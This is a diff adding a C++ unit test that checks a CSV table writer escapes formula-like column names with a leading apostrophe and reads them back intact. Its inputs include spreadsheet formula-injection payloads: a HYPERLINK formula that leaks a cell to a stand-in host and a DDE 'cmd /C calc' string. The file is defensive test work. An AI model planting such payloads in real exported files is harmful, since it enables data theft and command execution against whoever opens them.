@@ -1,0 +1,75 @@
+// Column names that a spreadsheet would run as a formula go out as text (a leading
+// apostrophe, as spreadsheets write it themselves) and come back in as they were;
+// numbers, signs and all, go out as they are.
+
+#include "engine/storeddata/TCsvTable.h"
+
+#include <gtest/gtest.h>
+
+#include <ostream>
+#include <string>
+
+using namespace qlx;
+
+namespace {
+
+struct HeaderCell {
+    const char* what;
+    const char* name;
+    // The name's field on the header line as written.
+    const char* written;
+    // The name read back, its unit split off.
+    const char* readName;
+};
+
+// A failing case is named, not dumped as bytes.
+void PrintTo(const HeaderCell& cell, std::ostream* out)
+{
+    *out << cell.what;
+}
+
+class CsvHeaderCell : public ::testing::TestWithParam<HeaderCell> { };
+
+TEST_P(CsvHeaderCell, IsWrittenAsTextAndReadsBackAsItWas)
+{
+    const QString name = QString::fromUtf8(GetParam().name);
+    const std::vector<std::vector<double>> rows{{-1.5, -2.0}, {+0.25, -1e-9}};
+    const QByteArray bytes = WriteCsvTable({QStringLiteral("t"), name}, rows);
+    const QList<QByteArray> lines = bytes.mid(3).split('\n');
+    ASSERT_GE(lines.size(), 3);
+    EXPECT_EQ(lines[0], "t," + QByteArray(GetParam().written) + '\r');
+    EXPECT_EQ(lines[1], "-1.5,-2\r");
+    EXPECT_EQ(lines[2], "0.25,-1e-09\r");
+
+    const TCsvReadResult read = ReadCsvTable(bytes);
+    ASSERT_EQ(read.Problem, TCsvReadResult::TProblem::None);
+    ASSERT_EQ(read.Table.Columns.size(), 2u);
+    EXPECT_EQ(read.Table.Columns[1].Name, QString::fromUtf8(GetParam().readName));
+    EXPECT_EQ(read.Table.Columns[1].Values, (std::vector<double>{-2.0, -1e-9}));
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Csv, CsvHeaderCell,
+    ::testing::Values(HeaderCell{"a_link_that_carries_a_cell", "=HYPERLINK(\"http://x.test/?leak=\"&B3;\"go\")",
+                                 "\"'=HYPERLINK(\"\"http://x.test/?leak=\"\"&B3;\"\"go\"\")\"", "=HYPERLINK"},
+                      HeaderCell{"plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0", "+1+cmd|' /C calc'!A0"},
+                      HeaderCell{"minus", "-2+3", "'-2+3", "-2+3"},
+                      HeaderCell{"at", "@SUM(A1:A9)", "'@SUM(A1:A9)", "@SUM"},
+                      HeaderCell{"equals_with_a_unit", "=1+1(V)", "'=1+1(V)", "=1+1"},
+                      HeaderCell{"apostrophes_before_a_sign_are_kept", "''=x", "'''=x", "''=x"},
+                      HeaderCell{"plain_names_stay", "温度(°C)", "温度(°C)", "温度"},
+                      HeaderCell{"a_sign_inside_stays", "a-b=c", "a-b=c", "a-b=c"},
+                      HeaderCell{"an_apostrophe_alone_stays", "'quoted", "'quoted", "'quoted"}),
+    [](const auto& info) { return std::string(info.param.what); });
+
+// A TAB or a CR first is a formula's way in as well; the reader trims such blanks
+// off a name, so only the written line is compared.
+TEST(CsvHeaderCellBlank, LeadingTabOrCarriageReturnIsWrittenAsText)
+{
+    const QByteArray tab = WriteCsvTable({QStringLiteral("\t=1+1")}, {{1.0}});
+    EXPECT_TRUE(tab.startsWith("\xEF\xBB\xBF'\t=1+1\r\n")) << tab.toStdString();
+    const QByteArray cr = WriteCsvTable({QStringLiteral("\r=1+1")}, {{1.0}});
+    EXPECT_TRUE(cr.startsWith("\xEF\xBB\xBF\"'\r=1+1\"\r\n")) << cr.toStdString();
+}
+
+} // namespace
